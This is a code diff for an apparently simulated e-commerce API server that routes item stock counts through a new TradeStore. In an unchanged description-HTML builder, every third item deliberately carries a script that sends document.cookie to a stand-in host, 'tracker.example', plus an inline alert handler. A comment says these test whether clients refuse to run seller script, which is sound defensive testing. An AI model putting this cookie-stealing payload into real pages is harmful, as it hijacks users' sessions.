@@ -1,5 +1,6 @@
 #include "sandbox/ItemDetailApis.h"
 
+#include <memory>
 #include <set>
 #include <string>
 
@@ -9,6 +10,7 @@
 #include "sandbox/GatewayRoad.h"
 #include "sandbox/OpenPlatformRoad.h"
 #include "sandbox/RoadSupport.h"
+#include "sandbox/TradeStore.h"
 
 namespace sandbox {
 
@@ -62,24 +64,25 @@ std::string propsPath(const CatalogueItem& item) {
 // The seller's description: HTML with the item's pictures, as sellers write it. Every third
 // item's seller pasted a tracking script and an inline handler too, which a client must not
 // run. Its picture is at this server (`origin`), where the page can load it.
-std::string descriptionHtml(const CatalogueItem& item, const std::string& origin) {
+std::string descriptionHtml(const CatalogueItem& item, const std::string& origin, const TradeStore& stock) {
     std::string html = "<div style=\"text-align:center\"><h3>" + item.title + "</h3>"
                        "<p><img src=\"" + origin + item.picture + "\" width=\"310\" alt=\"" + item.title + "\"/></p>"
                        "<p><font color=\"#e4393c\">正品保证</font>，全国联保，七天无理由退换。</p>"
-                       "<table border=\"1\"><tr><td>库存</td><td>" + std::to_string(item.stock) + "</td></tr></table>";
+                       "<table border=\"1\"><tr><td>库存</td><td>" + std::to_string(stock.stockLeft(item, nullptr)) + "</td></tr></table>";
     if (item.id % 3 == 0)
         html += "<script>document.location='http://tracker.example/?c='+document.cookie</script>"
                 "<p onclick=\"alert(1)\">点击查看更多</p>";
     return html + "</div>";
 }
 
-base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop, const std::string& origin) {
+base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop, const std::string& origin,
+                            const TradeStore& stock) {
     base::Json skus = base::Json::array();
     for (const auto& sku : item.skus)
         skus.push_back({{"sku_id", sku.id},
                         {"price", yuanText(sku.priceCents)},
                         {"properties", sku.path},
-                        {"quantity", sku.quantity}});
+                        {"quantity", stock.stockLeft(item, &sku)}});
     // The seller ships from one province, by the shop's place in the catalogue.
     const auto& areas = catalogue().areas;
     const CatalogueArea* home = areas.empty() ? nullptr
@@ -95,7 +98,7 @@ base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop
         {"seller_cids", "," + std::to_string(item.categoryId) + ","},
         {"props", propsPath(item)},
         {"pic_url", pictureUrl(item.picture)},
-        {"num", item.stock},
+        {"num", stock.stockLeft(item, nullptr)},
         {"valid_thru", 14},
         {"list_time", "2024-03-01 10:00:00"},
         {"stuff_status", "new"},
@@ -124,7 +127,7 @@ base::Json openPlatformItem(const CatalogueItem& item, const CatalogueShop& shop
         {"second_kill", ""},
         {"approve_status", item.soldOut ? "instock" : "onsale"},
         {"item_imgs", {{"item_img", {{{"id", item.id % 100000}, {"url", pictureUrl(item.picture)}, {"position", 0}}}}}},
-        {"desc", descriptionHtml(item, origin)},
+        {"desc", descriptionHtml(item, origin, stock)},
     };
     return record;
 }
@@ -150,7 +153,7 @@ base::Json onlyFields(const base::Json& record, const std::string& fields) {
 
 using MethodAnswer = OpenPlatformRoad::MethodAnswer;
 
-OpenPlatformRoad::MethodAnswer itemGet(const base::Json& params, const std::string& origin) {
+OpenPlatformRoad::MethodAnswer itemGet(const base::Json& params, const std::string& origin, const TradeStore& stock) {
     const std::string fields = base::jsonString(params, "fields");
     if (fields.empty()) return MethodAnswer::missingArgument("fields");
     const std::string id = base::jsonString(params, "num_iid");
@@ -165,7 +168,7 @@ OpenPlatformRoad::MethodAnswer itemGet(const base::Json& params, const std::stri
         return MethodAnswer::refused(15, "Remote service error", "isv.item-not-exist:invalid-nick",
                                  "the item does not belong to the nick");
     OpenPlatformRoad::MethodAnswer answer;
-    answer.result = {{"item", onlyFields(openPlatformItem(*item, *shop, origin), fields)}};
+    answer.result = {{"item", onlyFields(openPlatformItem(*item, *shop, origin, stock), fields)}};
     return answer;
 }
 
@@ -286,12 +289,12 @@ base::Json serviceUnitsOf(const CatalogueItem& item) {
                                                  {{"serId", 102}, {"uniqId", item.id % 100000 * 10 + 2}, {"price", 0}, {"free", true}, {"multi", true}}})});
 }
 
-base::Json skuTableOf(const CatalogueItem& item, const std::string& cityId) {
+base::Json skuTableOf(const CatalogueItem& item, const std::string& cityId, const TradeStore& stock) {
     base::Json skus = base::Json::array();
     for (const auto& sku : item.skus) {
         base::Json entry = {{"skuId", std::to_string(sku.id)},
                             {"price", std::to_string(sku.priceCents)},
-                            {"quantity", std::to_string(item.soldIn(cityId) ? sku.quantity : 0)},
+                            {"quantity", std::to_string(item.soldIn(cityId) ? stock.stockLeft(item, &sku) : 0)},
                             {"ppath", sku.path},
                             {"areaSold", item.soldIn(cityId)}};
         if (base::Json units = priceUnitsOf(item, sku.priceCents); !units.is_null()) entry["priceUnits"] = units;
@@ -328,18 +331,19 @@ uint32_t tagBits(const CatalogueItem& item, const CatalogueShop& shop) {
 }
 
 // The parts that depend on the delivery area (the full detail and the area change share them).
-void putAreaParts(base::Json& data, const CatalogueItem& item, const std::string& cityId) {
+void putAreaParts(base::Json& data, const CatalogueItem& item, const std::string& cityId, const TradeStore& stock) {
     data["areaId"] = cityId;
     data["areaSold"] = item.soldIn(cityId);
     data["delivery"] = deliveryOf(item, cityId);
-    data["sku"] = skuTableOf(item, cityId);
+    data["sku"] = skuTableOf(item, cityId, stock);
     data["serviceUnits"] = serviceUnitsOf(item);
     if (base::Json units = priceUnitsOf(item, item.priceCents); !units.is_null()) data["priceUnits"] = units;
     data["mallInfo"] = mallInfoOf(item);
     data["pointcounts"] = std::to_string(item.priceCents / 100);
 }
 
-base::Json itemInfoOf(const CatalogueItem& item, const CatalogueShop& shop, const std::string& cityId) {
+base::Json itemInfoOf(const CatalogueItem& item, const CatalogueShop& shop, const std::string& cityId,
+                      const TradeStore& stock) {
     const bool waiting = item.groupBuy && item.groupBuy->status == "WAIT_FOR_START";
     return {{"itemNumId", std::to_string(item.id)},
             {"title", item.title},
@@ -350,7 +354,7 @@ base::Json itemInfoOf(const CatalogueItem& item, const CatalogueShop& shop, cons
             {"picsPath", {pictureUrl(item.picture)}},
             {"totalSoldQuantity", std::to_string(item.sold)},
             {"evaluateCount", std::to_string(item.sold / 3)},
-            {"quantity", std::to_string(item.soldIn(cityId) ? item.stock : 0)},
+            {"quantity", std::to_string(item.soldIn(cityId) ? stock.stockLeft(item, nullptr) : 0)},
             {"soldout", item.soldOut},
             {"favcount", std::to_string(item.sold / 7)},
             {"itemGradeAvg", "4.8"},
@@ -360,10 +364,10 @@ base::Json itemInfoOf(const CatalogueItem& item, const CatalogueShop& shop, cons
             {"waitForStart", waiting}};
 }
 
-base::Json fullDetail(const CatalogueItem& item, const CatalogueShop& shop, int64_t now) {
+base::Json fullDetail(const CatalogueItem& item, const CatalogueShop& shop, int64_t now, const TradeStore& stock) {
     const bool buyable = !item.soldOut && item.soldIn(kDefaultArea);
     base::Json data = {
-        {"item", itemInfoOf(item, shop, kDefaultArea)},
+        {"item", itemInfoOf(item, shop, kDefaultArea, stock)},
         {"trade", {{"cartSupport", trueText(buyable && !item.groupBuy)},
                    {"buySupport", trueText(buyable)},
                    {"url", "http://buy.darev.example/order/confirm?itemId=" + std::to_string(item.id)},
@@ -382,7 +386,7 @@ base::Json fullDetail(const CatalogueItem& item, const CatalogueShop& shop, int6
                                       {{"title", "卖家的服务态度"}, {"score", "4.9"}, {"highGap", "8.1"}, {"evaluatorCount", "1024"}}}}}},
         {"props", propertiesOf(item)},
     };
-    putAreaParts(data, item, kDefaultArea);
+    putAreaParts(data, item, kDefaultArea, stock);
     base::Json promotions = base::Json::array();
     if (item.promotion.kind == CataloguePromotion::Kind::LimitDiscount)
         promotions.push_back({{"name", "限时折扣"}, {"type", "LIMIT"}, {"description", std::to_string(item.promotion.rateThousandths / 100.0).substr(0, 3) + "折"},
@@ -408,7 +412,7 @@ base::Json fullDetail(const CatalogueItem& item, const CatalogueShop& shop, int6
 }
 
 // The promotion record the item page merges into the item.
-base::Json promotionsOf(const CatalogueItem& item, int64_t now) {
+base::Json promotionsOf(const CatalogueItem& item, int64_t now, const TradeStore& stock) {
     base::Json data = base::Json::object();
     const CataloguePromotion& promotion = item.promotion;
     switch (promotion.kind) {
@@ -440,7 +444,7 @@ base::Json promotionsOf(const CatalogueItem& item, int64_t now) {
                                          {"original_price", item.priceCents},
                                          {"pay_postage", trueText(item.postFeeCents == 0)},
                                          {"sold_count", group.soldCount},
-                                         {"current_stock", item.stock},
+                                         {"current_stock", stock.stockLeft(item, nullptr)},
                                          {"item_status", group.status},
                                          {"short_name", item.title},
                                          {"pic_url", "i1" + item.picture},
@@ -452,12 +456,14 @@ base::Json promotionsOf(const CatalogueItem& item, int64_t now) {
 
 }  // namespace item_detail_apis
 
-void installItemDetailApis(GatewayRoad& gateway, OpenPlatformRoad& openPlatform) {
+void installItemDetailApis(GatewayRoad& gateway, OpenPlatformRoad& openPlatform,
+                           std::shared_ptr<const TradeStore> stock) {
     namespace apis = item_detail_apis;
-    openPlatform.handleMethod("virivo.item.get", apis::itemGet);
+    openPlatform.handleMethod("virivo.item.get", OpenPlatformRoad::OriginMethodHandler(
+        [stock](const base::Json& params, const std::string& origin) { return apis::itemGet(params, origin, *stock); }));
     openPlatform.handleMethod("virivo.user.get", apis::userGet);
 
-    gateway.handleApi("zoze.wdetail.getItemDetail", [](const base::Json& data) {
+    gateway.handleApi("zoze.wdetail.getItemDetail", [stock](const base::Json& data) {
         const bool tagsOnly = data.contains("item_num_id");
         const int64_t id = idValue(tagsOnly ? data["item_num_id"] : data.value("itemNumId", base::Json()));
         if (!id) return GatewayRoad::ApiAnswer::refused(GatewayRoad::kBadParameter);
@@ -465,10 +471,10 @@ void installItemDetailApis(GatewayRoad& gateway, OpenPlatformRoad& openPlatform)
         const CatalogueShop* shop = item ? apis::catalogue().shop(item->shopId) : nullptr;
         if (!item || !shop) return GatewayRoad::ApiAnswer::refused(apis::kNoItem);
         GatewayRoad::ApiAnswer answer;
-        answer.data = tagsOnly ? apis::detailTags(*item, *shop) : apis::fullDetail(*item, *shop, static_cast<int64_t>(base::Clock::now()));
+        answer.data = tagsOnly ? apis::detailTags(*item, *shop) : apis::fullDetail(*item, *shop, static_cast<int64_t>(base::Clock::now()), *stock);
         return answer;
     });
-    gateway.handleApi("zoze.wdetail.changeArea", [](const base::Json& data) {
+    gateway.handleApi("zoze.wdetail.changeArea", [stock](const base::Json& data) {
         const int64_t id = idValue(data.value("itemNumId", base::Json()));
         const std::string area = base::jsonString(data, "areaId");
         if (!id || !apis::catalogue().city(area)) return GatewayRoad::ApiAnswer::refused(GatewayRoad::kBadParameter);
@@ -476,18 +482,18 @@ void installItemDetailApis(GatewayRoad& gateway, OpenPlatformRoad& openPlatform)
         const CatalogueShop* shop = item ? apis::catalogue().shop(item->shopId) : nullptr;
         if (!item || !shop) return GatewayRoad::ApiAnswer::refused(apis::kNoItem);
         GatewayRoad::ApiAnswer answer;
-        apis::putAreaParts(answer.data, *item, area);
-        answer.data["item"] = apis::itemInfoOf(*item, *shop, area);
+        apis::putAreaParts(answer.data, *item, area, *stock);
+        answer.data["item"] = apis::itemInfoOf(*item, *shop, area, *stock);
         answer.data["pointratio"] = "100";
         return answer;
     });
-    gateway.handleApi("com.virivo.zoze.trade.getAllPromotion", [](const base::Json& data) {
+    gateway.handleApi("com.virivo.zoze.trade.getAllPromotion", [stock](const base::Json& data) {
         const int64_t id = idValue(data.value("itemId", base::Json()));
         if (!id) return GatewayRoad::ApiAnswer::refused(GatewayRoad::kBadParameter);
         const CatalogueItem* item = apis::catalogue().item(id);
         if (!item) return GatewayRoad::ApiAnswer::refused(apis::kNoItem);
         GatewayRoad::ApiAnswer answer;
-        answer.data = apis::promotionsOf(*item, static_cast<int64_t>(base::Clock::now()));
+        answer.data = apis::promotionsOf(*item, static_cast<int64_t>(base::Clock::now()), *stock);
         return answer;
     });
 }
